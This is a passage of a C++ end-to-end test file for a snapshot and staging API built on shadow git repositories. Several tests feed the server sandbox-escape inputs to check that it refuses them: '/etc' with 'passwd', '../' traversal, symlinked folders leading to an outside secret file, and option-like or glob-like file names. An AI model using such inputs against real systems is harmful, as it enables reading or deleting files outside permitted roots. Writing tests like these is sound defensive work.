// The /api/fs/snapshot routes through the real binary, checked against the
// git command line run on the same repositories: a server whose home and
// temporary directories are scratch folders, so its shadow repositories
// land in a folder the test can look into, plus a folder outside every
// sandbox root standing for the rest of the machine.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <pwd.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <nlohmann/json.hpp>
#include <optional>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "file_sandbox.h"
#include "server_process.h"
#include "support/child_process.h"
#include "support/git_cli.h"
#include "support/loopback_http_server.h"
#include "support/process_memory.h"
#include "support/scoped_env.h"

namespace e2e {
namespace {

namespace fs = std::filesystem;
using Json = nlohmann::json;
using quroui::testkit::ChildProcess;
using quroui::testkit::LoopbackHttpServer;
using quroui::testkit::run_git;
using quroui::testkit::ScopedEnv;

void write_file(const fs::path& path, std::string_view bytes) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
}

std::string read_file(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// The shadow repositories the server keeps in its private folder of `tmp`.
std::vector<fs::path> shadow_folders(const fs::path& tmp) {
  std::vector<fs::path> found;
  std::error_code ec;
  for (const auto& entry : fs::directory_iterator(tmp / "quroui", ec)) {
    if (entry.path().filename().string().starts_with("quroui-snapshot-")) {
      found.push_back(entry.path());
    }
  }
  return found;
}

class SnapshotApi : public FileSandboxTest {
 protected:
  SnapshotApi() : FileSandboxTest("e2e-snap"), ws_(t_ / "ws") {
    write_file(ws_ / "f.txt", "one\n");
    write_file(ws_ / "node_modules/pkg/index.js", "module\n");
    write_file(ws_ / ".env", "SECRET=1\n");
  }

  HttpResult snap(std::string_view route, const Json& body) {
    return server_->call("POST", "/api/fs/snapshot/" + std::string(route), body.dump());
  }
  // The route's answer, which must be a 200 success; its `data` or null.
  Json ok(std::string_view route, const Json& body) {
    const HttpResult r = snap(route, body);
    EXPECT_EQ(r.status, 200) << route << ": " << r.body;
    const Json answer = Json::parse(r.body, nullptr, false);
    EXPECT_EQ(answer.value("success", false), true) << r.body;
    return answer.contains("data") ? answer["data"] : Json();
  }
  Json ws() const { return {{"workspace", ws_.string()}}; }
  // Three baselines of `file` asked at once: their answers, and how far
  // the server's resident peak (VmHWM, KiB) grew meanwhile; -1 when the
  // peak could not be reset.
  std::pair<std::vector<HttpResult>, std::int64_t> three_baselines_at_once(
      const std::string& file) {
    if (!quroui::testkit::reset_resident_peak(server_->pid())) return {{}, -1};
    const std::int64_t before = quroui::testkit::process_memory_kib(server_->pid(), "VmHWM");
    std::vector<HttpResult> answers(3);
    std::vector<std::thread> callers;
    for (HttpResult& answer : answers) {
      callers.emplace_back([&] { answer = snap("baseline", ws_file(file)); });
    }
    for (auto& caller : callers) caller.join();
    return {std::move(answers),
            quroui::testkit::process_memory_kib(server_->pid(), "VmHWM") - before};
  }
  Json ws_file(const std::string& file) const {
    return {{"workspace", ws_.string()}, {"file_path", file}};
  }
  Json ws_op(const std::string& file, const std::string& op) const {
    return {{"workspace", ws_.string()}, {"file_path", file}, {"operation", op}};
  }
  Json changes(std::vector<std::pair<std::string, std::string>> list) const {
    Json out = Json::array();
    for (auto& [rel, op] : list) {
      out.push_back(
          {{"file_path", ws_.string() + "/" + rel}, {"relative_path", rel}, {"operation", op}});
    }
    return out;
  }
  Json compare_of(std::vector<std::pair<std::string, std::string>> staged,
                  std::vector<std::pair<std::string, std::string>> unstaged) const {
    return {{"staged", changes(std::move(staged))}, {"unstaged", changes(std::move(unstaged))}};
  }

  fs::path ws_;
};

TEST_F(SnapshotApi, AWorkspaceWithoutGitGetsAShadowRepository) {
  EXPECT_EQ(ok("init", ws()), (Json{{"mode", "snapshot"}, {"branch", nullptr}}));
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);
  const fs::path shadow = folders[0];
  EXPECT_EQ(shadow.filename().string().size(), std::string("quroui-snapshot-").size() + 16);
  struct stat st {};
  ASSERT_EQ(::lstat(shadow.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  ASSERT_EQ(::lstat((t_ / "quroui").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  const std::string exclude = read_file(shadow / ".git/info/exclude");
  EXPECT_EQ(exclude,
            "node_modules/\ndist/\nbuild/\ntarget/\n.venv/\n__pycache__/\n.DS_Store\nThumbs.db\n"
            "*.pyc\n.env\n.env.local\n.next/\n.nuxt/\n.output/\n");
  EXPECT_EQ(exclude.size(), 120u);
  EXPECT_EQ(run_git(shadow, {"log", "--format=%an %s"}).out, "quroui Initial snapshot\n");
  EXPECT_EQ(run_git(shadow, {"ls-files"}).out, "f.txt\n");

  EXPECT_EQ(ok("compare", ws()), compare_of({}, {}));
  write_file(ws_ / "f.txt", "two\n");
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {{"f.txt", "modify"}}));
  EXPECT_EQ(run_git(shadow, {"status", "--porcelain"}).out, " M f.txt\n");
  EXPECT_EQ(ok("stage", ws_file("f.txt")), Json());
  EXPECT_EQ(ok("compare", ws()), compare_of({{"f.txt", "modify"}}, {}));
  EXPECT_EQ(run_git(shadow, {"status", "--porcelain"}).out, "M  f.txt\n");
  ok("unstage", ws_file("f.txt"));
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {{"f.txt", "modify"}}));
  EXPECT_EQ(ok("baseline", ws_file("f.txt")), "one\n");
  ok("discard", ws_op("f.txt", "modify"));
  EXPECT_EQ(read_file(ws_ / "f.txt"), "one\n");
  EXPECT_EQ(run_git(shadow, {"status", "--porcelain"}).out, "");

  // A new file, staged, then discarded: gone from the folder, kept in the
  // index.
  write_file(ws_ / "n.txt", "new");
  EXPECT_EQ(ok("baseline", ws_file("n.txt")), Json());
  ok("stage", ws_file("n.txt"));
  ok("discard", ws_op("n.txt", "create"));
  EXPECT_FALSE(fs::exists(ws_ / "n.txt"));
  EXPECT_EQ(ok("compare", ws()), compare_of({{"n.txt", "create"}}, {{"n.txt", "delete"}}));
  // Reset instead leaves no trace.
  write_file(ws_ / "n.txt", "new");
  ok("reset", ws_op("n.txt", "create"));
  EXPECT_FALSE(fs::exists(ws_ / "n.txt"));
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {}));

  write_file(ws_ / "a.txt", "a");
  ok("stage-all", ws());
  EXPECT_EQ(ok("compare", ws()), compare_of({{"a.txt", "create"}}, {}));
  ok("unstage-all", ws());
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {{"a.txt", "create"}}));
  EXPECT_EQ(ok("info", ws()), (Json{{"mode", "snapshot"}, {"branch", nullptr}}));
  EXPECT_EQ(ok("branches", ws()).size(), 1u);

  const HttpResult disposed = snap("dispose", ws());
  EXPECT_EQ(disposed.status, 200);
  EXPECT_EQ(disposed.body, R"({"success":true})");
  EXPECT_FALSE(fs::exists(shadow));
  EXPECT_EQ(snap("dispose", ws()).status, 200);
}

// A baseline's answer is written in pieces: these are its exact bytes for
// an empty text, one the answer must escape, and what answers null.
TEST_F(SnapshotApi, BaselineAnswersAsWritten) {
  const std::vector<std::pair<std::string, std::string>> files = {
      {"empty.txt", ""},
      {"odd.txt", "a \"q\" \\ \t\x01 caf\u00e9 \U0001F600\n"},
      {"bin.dat", std::string("\xff\xfe\0x", 4)},
  };
  for (const auto& [name, bytes] : files) write_file(ws_ / name, bytes);
  ok("init", ws());
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"empty.txt", R"({"success":true,"data":""})"},
      {"odd.txt", "{\"success\":true,\"data\":\"a \\\"q\\\" \\\\ \\t\\u0001 caf\u00e9 "
                  "\U0001F600\\n\"}"},
      {"bin.dat", R"({"success":true,"data":null})"},
      {"missing.txt", R"({"success":true,"data":null})"},
  };
  for (const auto& [name, answer] : cases) {
    SCOPED_TRACE(name);
    const HttpResult r = snap("baseline", ws_file(name));
    EXPECT_EQ(r.status, 200);
    EXPECT_EQ(r.body, answer);
    EXPECT_EQ(r.header("content-type"), "application/json");
  }
}

TEST_F(SnapshotApi, AGitRepositoryIsUsedAsItIs) {
  const fs::path repo = t_ / "repo";
  write_file(repo / "a.txt", "a\n");
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "a.txt"}).status, 0);
  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
  ASSERT_EQ(run_git(repo, {"branch", "feature"}).status, 0);
  const Json body{{"workspace", repo.string()}};

  EXPECT_EQ(ok("init", body), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
  EXPECT_TRUE(shadow_folders(t_).empty());
  Json expected = Json::array();
  std::string listed = run_git(repo, {"branch", "--format=%(refname:short)"}).out;
  for (std::size_t pos = 0, end; (end = listed.find('\n', pos)) != std::string::npos;
       pos = end + 1) {
    expected.push_back(listed.substr(pos, end - pos));
  }
  EXPECT_EQ(ok("branches", body), expected);
  ok("dispose", body);
  EXPECT_TRUE(fs::is_directory(repo / ".git"));
}

// Repositories as users have them: a Git LFS file restored with its real
// bytes and not listed when only touched, a folder of repositories with
// one cloned in after its snapshot, and a SHA-256 repository refused by
// name.
TEST_F(SnapshotApi, LfsFilesNestedRepositoriesAndClonesAsGitSeesThem) {
  if (run_git(t_, {"lfs", "version"}).status != 0) {
    GTEST_SKIP() << "git-lfs is not installed (scripts/setup.sh)";
  }
  const fs::path lfs = t_ / "lfs";
  std::string art;
  for (std::size_t i = 0; i < 150000; ++i) art.push_back(static_cast<char>('a' + (i * 7) % 26));
  write_file(lfs / "art.bin", art);
  for (std::vector<std::string> args :
       {std::vector<std::string>{"init", "-q", "-b", "main"}, {"lfs", "install", "--local"},
        {"lfs", "track", "*.bin"}, {"add", ".gitattributes", "art.bin"},
        {"commit", "-q", "-m", "art"}}) {
    ASSERT_EQ(run_git(lfs, args).status, 0) << args[0];
  }
  const Json repo{{"workspace", lfs.string()}};
  const Json art_op{{"workspace", lfs.string()}, {"file_path", "art.bin"}, {"operation", "modify"}};
  const Json none{{"staged", Json::array()}, {"unstaged", Json::array()}};
  EXPECT_EQ(ok("init", repo), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
  write_file(lfs / "art.bin", "changed");
  EXPECT_EQ(ok("compare", repo)["unstaged"].size(), 1u);
  ok("discard", art_op);
  EXPECT_EQ(read_file(lfs / "art.bin"), art);
  EXPECT_EQ(run_git(lfs, {"status", "--porcelain"}).out, "");
  fs::last_write_time(lfs / "art.bin", fs::last_write_time(lfs / "art.bin") + std::chrono::hours(1));
  EXPECT_EQ(ok("compare", repo), none);

  // The workspace holds a repository; another is cloned in afterwards.
  write_file(ws_ / "lib/a.txt", "a\n");
  ASSERT_EQ(run_git(ws_ / "lib", {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(ws_ / "lib", {"add", "a.txt"}).status, 0);
  ASSERT_EQ(run_git(ws_ / "lib", {"commit", "-q", "-m", "lib"}).status, 0);
  EXPECT_EQ(ok("init", ws()), (Json{{"mode", "snapshot"}, {"branch", nullptr}}));
  write_file(ws_ / "lib/a.txt", "edited\n");
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {{"lib/a.txt", "modify"}}));
  ok("discard", ws_op("lib/a.txt", "modify"));
  EXPECT_EQ(read_file(ws_ / "lib/a.txt"), "a\n");
  ASSERT_EQ(run_git(ws_, {"clone", "-q", (ws_ / "lib").string(), "vendor"}).status, 0);
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {{"vendor/a.txt", "create"}}));
  ok("stage-all", ws());
  EXPECT_EQ(ok("compare", ws()), compare_of({{"vendor/a.txt", "create"}}, {}));
  ok("reset", ws_op("vendor/a.txt", "create"));
  EXPECT_EQ(ok("compare", ws()), compare_of({}, {}));
  EXPECT_TRUE(fs::is_directory(ws_ / "vendor/.git"));

  const fs::path wide = t_ / "wide";
  write_file(wide / "w.txt", "w\n");
  ASSERT_EQ(run_git(wide, {"init", "-q", "--object-format=sha256"}).status, 0);
  const HttpResult refused = snap("init", Json{{"workspace", wide.string()}});
  EXPECT_EQ(refused.status, 400) << refused.body;
  EXPECT_NE(refused.body.find("its object format is sha256"), std::string::npos) << refused.body;
}

// Index formats of git that the snapshots cannot read: a split index and a
// sparse index as git makes them, and an index without its checksum as git
// 2.40's index.skipHash writes it (the checksum's 20 bytes zero; this git
// is older, so they are zeroed here). Each is refused by name, at init or,
// when the index changed since, at the next operation: never a 500.
TEST_F(SnapshotApi, IndexFormatsThatCannotBeReadAreRefusedByName) {
  const auto zero_checksum = [](const fs::path& repo) {
    std::string index = read_file(repo / ".git/index");
    ASSERT_GT(index.size(), 20u);
    std::fill(index.end() - 20, index.end(), '\0');
    write_file(repo / ".git/index", index);
  };
  struct Case {
    std::string name;
    std::vector<std::vector<std::string>> git;  // run after the first commit
    bool zero_checksum = false;
    std::string format;
  };
  const std::vector<Case> cases = {
      {"split",
       {{"config", "core.splitIndex", "true"}, {"update-index", "--split-index"}},
       false,
       "a split index (core.splitIndex)"},
      {"sparse",
       {{"sparse-checkout", "init", "--cone", "--sparse-index"}, {"sparse-checkout", "set", "src"}},
       false,
       "a sparse index (index.sparse)"},
      {"skiphash", {}, true, "an index without a checksum (index.skipHash)"},
  };
  for (const Case& c : cases) {
    for (const bool after_init : {false, true}) {
      SCOPED_TRACE(c.name + (after_init ? " after init" : " before init"));
      const fs::path repo = t_ / (c.name + (after_init ? "-later" : ""));
      write_file(repo / "src/a.txt", "a\n");
      write_file(repo / "docs/b.txt", "b\n");
      ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
      ASSERT_EQ(run_git(repo, {"add", "-A"}).status, 0);
      ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
      const Json body{{"workspace", repo.string()}};
      if (after_init) ok("init", body);
      for (const auto& args : c.git) ASSERT_EQ(run_git(repo, args).status, 0) << args[0];
      if (c.zero_checksum) zero_checksum(repo);
      write_file(repo / "src/a.txt", "edited\n");
      const std::string refusal = "Cannot read the git repository at " + repo.string() +
                                  ": its index is " + c.format + ", which snapshots do not support";
      const std::string not_initialised = "Workspace not initialized: " + repo.string();
      const Json file{{"workspace", repo.string()}, {"file_path", "src/a.txt"}};
      Json op = file;
      op["operation"] = "modify";
      const std::vector<std::pair<std::string, Json>> calls = {
          {"init", body}, {"compare", body}, {"stage", file}, {"discard", op}};
      for (const auto& [route, request] : calls) {
        SCOPED_TRACE(route);
        const HttpResult r = snap(route, request);
        EXPECT_EQ(r.status, 400) << r.body;
        const std::string error = Json::parse(r.body, nullptr, false).value("error", "");
        if (route == "init" || after_init) {
          EXPECT_TRUE(error.starts_with(refusal)) << error;
        } else {
          EXPECT_EQ(error, not_initialised);
        }
      }
      EXPECT_EQ(read_file(repo / "src/a.txt"), "edited\n");
    }
  }
}

TEST_F(SnapshotApi, RefusedRequests) {
  const std::string unknown = (t_ / "never").string();
  fs::create_directories(unknown);
  struct Case {
    std::string route;
    Json body;
    int status;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"compare", {{"workspace", unknown}}, 400, "Workspace not initialized: " + unknown},
      {"stage",
       {{"workspace", unknown}, {"file_path", "x"}},
       400,
       "Workspace not initialized: " + unknown},
      {"init",
       {{"workspace", unknown + "/missing"}},
       404,
       "Workspace not found: " + unknown + "/missing"},
      {"discard",
       {{"workspace", unknown}, {"file_path", "x"}, {"operation", "Modify"}},
       400,
       "Invalid JSON request body."},
      {"init", {{"path", unknown}}, 400, "Invalid JSON request body."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.route + " " + c.body.dump());
    const HttpResult r = snap(c.route, c.body);
    EXPECT_EQ(r.status, c.status);
    EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""), c.error) << r.body;
  }
}

TEST_F(SnapshotApi, InitOutsideTheSandboxMakesNothing) {
  for (const std::string& place : {std::string("/etc"), o_.string()}) {
    SCOPED_TRACE(place);
    const HttpResult r = snap("init", {{"workspace", place}});
    EXPECT_EQ(r.status, 403);
    EXPECT_EQ(Json::parse(r.body, nullptr, false).value("code", ""), "PATH_OUTSIDE_SANDBOX");
    EXPECT_TRUE(shadow_folders(t_).empty());
    EXPECT_EQ(snap("baseline", {{"workspace", place}, {"file_path", "passwd"}}).status, 400);
  }
}

TEST_F(SnapshotApi, DiscardDeletesNothingOutsideTheWorkspace) {
  write_file(t_ / "x", "beside the workspace");
  write_file(o_ / "victim.txt", "keep me");
  ok("init", ws());
  fs::create_directory_symlink(o_, ws_ / "linked");
  for (const auto& [path, op] :
       std::vector<std::pair<std::string, std::string>>{{"../x", "create"},
                                                        {"linked/victim.txt", "create"},
                                                        {(o_ / "victim.txt").string(), "create"},
                                                        {"linked/victim.txt", "modify"}}) {
    for (const char* route : {"discard", "reset"}) {
      SCOPED_TRACE(std::string(route) + " " + path + " " + op);
      EXPECT_EQ(snap(route, ws_op(path, op)).status, 400);
      EXPECT_EQ(read_file(t_ / "x"), "beside the workspace");
      EXPECT_EQ(read_file(o_ / "victim.txt"), "keep me");
    }
  }
}

// What git names the blob of `file`'s bytes; it is not written anywhere.
std::string blob_id(const fs::path& file) {
  std::string id = run_git(file.parent_path(), {"hash-object", file.string()}).out;
  while (!id.empty() && id.back() == '\n') id.pop_back();
  return id;
}

TEST_F(SnapshotApi, NoFileOperationReadsThroughALinkedFolder) {
  write_file(o_ / "secret.txt", "top secret\n");
  const std::string secret_blob = blob_id(o_ / "secret.txt");
  ASSERT_EQ(secret_blob.size(), 40u);
  const fs::path repo = t_ / "repo";
  write_file(repo / "a.txt", "a\n");
  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
  ASSERT_EQ(run_git(repo, {"add", "a.txt"}).status, 0);
  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
  ok("init", ws());
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);
  ok("init", {{"workspace", repo.string()}});
  fs::create_directory_symlink(o_, ws_ / "ld");
  fs::create_directory_symlink(o_, repo / "ld");
  // The git command line refuses the same path in the same place.
  EXPECT_NE(run_git(repo, {"add", "ld/secret.txt"}).status, 0);

  const std::string outside = (o_ / "secret.txt").string();
  const std::vector<std::pair<std::string, std::string>> paths = {
      {"ld/secret.txt", "Path is beyond a symbolic link: ld/secret.txt"},
      {"ld/../ld/secret.txt", "Path is outside the workspace: ld/../ld/secret.txt"},
      {outside, "Path is outside the workspace: " + outside},
  };
  // The repository each workspace's staging writes, and what it holds.
  const std::vector<std::pair<fs::path, fs::path>> workspaces = {{ws_, folders[0]}, {repo, repo}};
  for (const auto& [workspace, git_dir] : workspaces) {
    const std::string index_before = run_git(git_dir, {"ls-files", "-s"}).out;
    for (const auto& [path, error] : paths) {
      for (const std::string route : {"stage", "unstage", "baseline", "discard", "reset"}) {
        SCOPED_TRACE(workspace.string() + " " + route + " " + path);
        Json body = {{"workspace", workspace.string()}, {"file_path", path}};
        if (route == "discard" || route == "reset") body["operation"] = "modify";
        const HttpResult r = snap(route, body);
        EXPECT_EQ(r.status, 400) << r.body;
        EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""), error) << r.body;
      }
    }
    EXPECT_NE(run_git(git_dir, {"cat-file", "-e", secret_blob}).status, 0)
        << "the outside file's bytes are in " << git_dir;
    EXPECT_EQ(run_git(git_dir, {"ls-files", "-s"}).out, index_before);
  }
  EXPECT_EQ(read_file(o_ / "secret.txt"), "top secret\n");
}

// A web project's file names as routes and shells write them, each next to
// the names it would match as a pattern. Every name is discarded, reset and
// unstaged through the routes in both modes, and a twin repository gets the
// same from the git command line with literal paths; the two work trees and
// their statuses must then be byte for byte the same.
TEST_F(SnapshotApi, FileRoutesTouchExactlyTheNameTheyAreGiven) {
  const std::vector<std::string> files = {"app/[slug]/page.tsx",
                                          "app/u/page.tsx",
                                          "app/s/page.tsx",
                                          "pages/[id].tsx",
                                          "pages/i.tsx",
                                          "pages/d.tsx",
                                          "*.txt",
                                          "a.txt",
                                          "?.md",
                                          "x.md",
                                          "trail ",
                                          "trail",
                                          "lf\n",
                                          "lf",
                                          "back\\slash.txt",
                                          "backslash.txt",
                                          "-dash",
                                          "!neg",
                                          "neg",
                                          "dir\\x/f",
                                          "dir/x/f",
                                          "\xff\xfe.bin"};
  const std::vector<std::string> named = {
      "app/[slug]/page.tsx", "pages/[id].tsx", "*.txt", "?.md",    "trail ", "lf\n",
      "back\\slash.txt",     "-dash",          "!neg",  "dir\\x/f"};
  const auto fill = [&](const fs::path& dir, std::string_view text) {
    for (const std::string& f : files) write_file(dir / f, text);
  };
  const auto commit_all = [](const fs::path& dir) {
    ASSERT_EQ(run_git(dir, {"init", "-q", "-b", "main"}).status, 0);
    ASSERT_EQ(run_git(dir, {"add", "-A"}).status, 0);
    ASSERT_EQ(run_git(dir, {"commit", "-q", "-m", "routes"}).status, 0);
  };
  const fs::path twin = t_ / "twin";
  fill(twin, "original\n");
  commit_all(twin);
  const fs::path plain = t_ / "plain";
  fill(plain, "original\n");
  const fs::path repo = t_ / "repo";
  fill(repo, "original\n");
  commit_all(repo);
  ok("init", {{"workspace", plain.string()}});
  ok("init", {{"workspace", repo.string()}});
  const auto folders = shadow_folders(t_);
  ASSERT_EQ(folders.size(), 1u);

  // Each workspace with the folder its git directory is found from.
  const std::vector<std::pair<fs::path, fs::path>> workspaces = {{plain, folders[0]}, {repo, repo}};
  const auto contents = [&](const fs::path& dir) {
    std::vector<std::string> out;
    for (const std::string& f : files) out.push_back(f + "=" + read_file(dir / f));
    return out;
  };
  for (const auto& [workspace, git_dir] : workspaces) {
    for (const std::string& name : named) {
      for (const std::string route : {"discard", "reset", "unstage"}) {
        SCOPED_TRACE(workspace.string() + " " + route + " '" + name + "'");
        fill(workspace, "edited by the agent\n");
        fill(twin, "edited by the agent\n");
        if (route != "discard") {
          ok("stage-all", {{"workspace", workspace.string()}});
          ASSERT_EQ(run_git(twin, {"add", "-A"}).status, 0);
        }
        Json body = {{"workspace", workspace.string()}, {"file_path", name}};
        if (route != "unstage") body["operation"] = "modify";
        ok(route, body);
        if (route != "discard") {
          ASSERT_EQ(
              run_git(twin, {"--literal-pathspecs", "reset", "-q", "HEAD", "--", name}).status, 0);
        }
        if (route != "unstage") {
          ASSERT_EQ(run_git(twin, {"--literal-pathspecs", "checkout", "HEAD", "--", name}).status,
                    0);
        }
        EXPECT_EQ(contents(workspace), contents(twin));
        EXPECT_EQ(run_git(git_dir, {"status", "--porcelain", "-z"}).out,
                  run_git(twin, {"status", "--porcelain", "-z"}).out);
        ASSERT_EQ(run_git(git_dir, {"reset", "-q", "--hard"}).status, 0);
        ASSERT_EQ(run_git(twin, {"reset", "-q", "--hard"}).status, 0);
      }
    }
    // A name the routes cannot act on is refused and changes nothing.
    fill(workspace, "edited by the agent\n");
    const std::vector<std::pair<std::string, std::string>> refused = {
        {"app/u", "Cannot act on app/u: it is a folder, not a file"},
        {"missing.txt", "Cannot restore missing.txt: the baseline holds no file of that name"},
        // A name that is not UTF-8 is shown with U+FFFD in its place; that
        // text names no file, and the file it stands for is left alone.
        {"\xEF\xBF\xBD\xEF\xBF\xBD.bin",
         "Cannot restore \xEF\xBF\xBD\xEF\xBF\xBD.bin: the baseline holds no file of that "
         "name"}};
    for (const auto& [name, error] : refused) {
      SCOPED_TRACE(workspace.string() + " '" + name + "'");
      for (const std::string route : {"discard", "reset"}) {
        const HttpResult r =
            snap(route,
                 {{"workspace", workspace.string()}, {"file_path", name}, {"operation", "modify"}});
        EXPECT_EQ(r.status, 400) << r.body;
        EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""), error);
      }
      for (const std::string route : {"stage", "unstage"}) {
        EXPECT_EQ(snap(route, {{"workspace", workspace.string()}, {"file_path", name}}).status,
                  400);
      }
    }
    for (const std::string& f : files) {
      EXPECT_EQ(read_file(workspace / f), "edited by the agent\n") << f;
    }
    EXPECT_EQ(run_git(git_dir, {"diff", "--cached", "--name-only"}).out, "");
  }
}

// A model file of 400 MiB, changed after its baseline: three baselines of it
// at once are refused as a file read of it is, and the server's resident
// peak (read from outside, in /proc) grows by a small part of its size.
TEST_F(SnapshotApi, ABaselineAboveTheReadLimitIsRefusedUnread) {
  constexpr std::size_t kSize = 400u << 20;
  const fs::path model = ws_ / "model.bin";
  {
    std::ofstream out(model, std::ios::binary | std::ios::trunc);
    const std::string chunk(1 << 20, '\xff');
    for (std::size_t written = 0; written < kSize; written += chunk.size()) out << chunk;
  }
  ok("init", ws());
  {
    std::fstream edit(model, std::ios::binary | std::ios::in | std::ios::out);
    edit.seekp(12345);
    edit << "changed";
  }
  const std::string refusal =
      "file '" + model.string() + "' exceeds 256 MB limit (" + std::to_string(kSize) + " bytes)";
  const auto [answers, grown] = three_baselines_at_once("model.bin");
  ASSERT_GE(grown, 0);
  for (const HttpResult& answer : answers) {
    EXPECT_EQ(answer.status, 400) << answer.body.substr(0, 200);
    EXPECT_EQ(Json::parse(answer.body, nullptr, false).value("error", ""), refusal);
  }
  std::printf("resident peak grew by %lld KiB for three baselines of %zu MiB (%.4f of its size)\n",
              static_cast<long long>(grown), kSize >> 20,
              static_cast<double>(grown) * 1024 / static_cast<double>(kSize));
  EXPECT_LT(grown * 1024, static_cast<std::int64_t>(kSize / 8));
  fs::remove(model);
}

// A text of 250 MiB, just under the read limit, changed after its baseline:
// three baselines of it at once each answer the whole baseline text, and
// the server's resident peak (read from outside, in /proc) grows by no more
// than the baselines' budget (512 MiB) and the pieces of answer being sent,
// where each baseline used to hold the text several times over.
TEST_F(SnapshotApi, ThreeLargeBaselinesAtOnceStayWithinTheBudget) {
  constexpr std::size_t kBudget = 512u << 20;
  // Under AddressSanitizer a freed buffer stays resident in its quarantine
  // (256 MB by default), which would count one baseline's bytes again in
  // the next one's peak: the server gets a small quarantine.
  server_.reset();
  const auto quarantine = quroui::testkit::small_asan_quarantine();
  SetUp();
  // Quotes, a backslash, a tab and a line feed to escape, and characters
  // of two and four bytes. A line of 53 bytes puts the ends of the 1 MiB
  // pieces the answer is written in at every place in a line, inside those
  // characters too.
  const std::string line = "He said \"stop\"\tat C:\\tmp, caf\u00e9 \U0001F600 then left.  ok!\n";
  std::string text;
  text.reserve((250u << 20) + line.size());
  while (text.size() + line.size() <= (250u << 20)) text += line;
  const fs::path corpus = ws_ / "corpus.txt";
  write_file(corpus, text);
  ok("init", ws());
  {
    std::fstream edit(corpus, std::ios::binary | std::ios::in | std::ios::out);
    edit.seekp(12345);
    edit << "changed";
  }
  const auto [answers, grown] = three_baselines_at_once("corpus.txt");
  ASSERT_GE(grown, 0);
  const std::string expected = "{\"success\":true,\"data\":" + Json(text).dump() + "}";
  for (std::size_t i = 0; i < answers.size(); ++i) {
    EXPECT_EQ(answers[i].status, 200) << answers[i].body.substr(0, 200);
    EXPECT_TRUE(answers[i].body == expected)
        << "answer " << i << " differs, " << answers[i].body.size() << " bytes of "
        << expected.size();
  }
  std::printf("resident peak grew by %lld KiB for three baselines of %zu MiB (%.3f of its size)\n",
              static_cast<long long>(grown), text.size() >> 20,
              static_cast<double>(grown) * 1024 / static_cast<double>(text.size()));
  EXPECT_LT(grown * 1024, static_cast<std::int64_t>(kBudget + (48u << 20)));
  fs::remove(corpus);
}

TEST_F(SnapshotApi, ConcurrentInitsAndADisposeLeaveAUsableRepositoryOrNone) {
  for (int round = 0; round < 4; ++round) {
    SCOPED_TRACE(round);
    std::vector<std::thread> clients;
    for (int i = 0; i < 5; ++i) {
      clients.emplace_back([this, i] { snap(i == 2 ? "dispose" : "init", ws()); });
    }
    for (auto& c : clients) c.join();
    const HttpResult r = snap("compare", ws());
    const auto folders = shadow_folders(t_);
    if (r.status == 200) {
      EXPECT_EQ(Json::parse(r.body)["data"], compare_of({}, {}));
      ASSERT_EQ(folders.size(), 1u);
      EXPECT_EQ(run_git(folders[0], {"status", "--porcelain"}).out, "");
      EXPECT_EQ(run_git(folders[0], {"log", "--format=%s"}).out, "Initial snapshot\n");
    } else {
      EXPECT_EQ(r.status, 400);
      EXPECT_TRUE(folders.empty());
    }
    ok("dispose", ws());
  }
}

// What `git status --porcelain` and `git diff --cached` say of a repository.
std::string git_state(const fs::path& repo) {
  return run_git(repo, {"status", "--porcelain"}).out + "--- cached\n" +
         run_git(repo, {"diff", "--cached"}).out;
}

// Clicks on the snapshot panel sent at once, as a user clicking quickly
// through a large workspace sends them, in both modes: every one answers
// 200 and is in the index afterwards, exactly as the git command line
// leaves a twin copy given the same changes one after another.
TEST_F(SnapshotApi, ClicksSentAtOnceAllLand) {
  constexpr int kFiles = 10;
  const auto name = [](int i) { return "t" + std::to_string(i) + ".txt"; };
  for (const bool own_repository : {true, false}) {
    SCOPED_TRACE(own_repository ? "git-repo" : "snapshot");
    const fs::path workspace = t_ / (own_repository ? "busy-repo" : "busy-folder");
    const fs::path twin = t_ / (own_repository ? "twin-repo" : "twin-folder");
    for (int i = 0; i < 2000; ++i) write_file(workspace / "bulk" / std::to_string(i), "b\n");
    for (int i = 0; i < kFiles; ++i) write_file(workspace / name(i), "baseline\n");
    const auto commit_all = [](const fs::path& repo) {
      for (std::vector<std::string> args : {std::vector<std::string>{"init", "-q", "-b", "main"},
                                            {"add", "."},
                                            {"commit", "-q", "-m", "first"}}) {
        ASSERT_EQ(run_git(repo, args).status, 0) << args[0];
      }
    };
    if (own_repository) commit_all(workspace);
    fs::copy(workspace, twin, fs::copy_options::recursive);
    if (!own_repository) commit_all(twin);
    const Json body{{"workspace", workspace.string()}};
    ok("init", body);
